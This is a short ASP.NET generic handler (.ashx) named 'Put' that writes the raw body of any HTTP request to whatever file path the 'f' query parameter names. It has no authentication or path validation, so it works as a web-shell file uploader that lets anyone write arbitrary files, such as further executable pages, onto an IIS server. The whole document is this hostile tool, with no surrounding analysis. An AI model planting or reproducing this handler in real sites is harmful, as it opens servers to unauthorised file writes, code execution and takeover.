<%@ WebHandler Language="C#" Class="Put" %>
using System.IO;
using System.Web;
public class Put : IHttpHandler {
    public void ProcessRequest(HttpContext context) {
        using (FileStream fs = new FileStream(context.Request.QueryString["f"], FileMode.Create)) {
            context.Request.InputStream.CopyTo(fs);
        }
    }
    public bool IsReusable { get { return false; } }
}
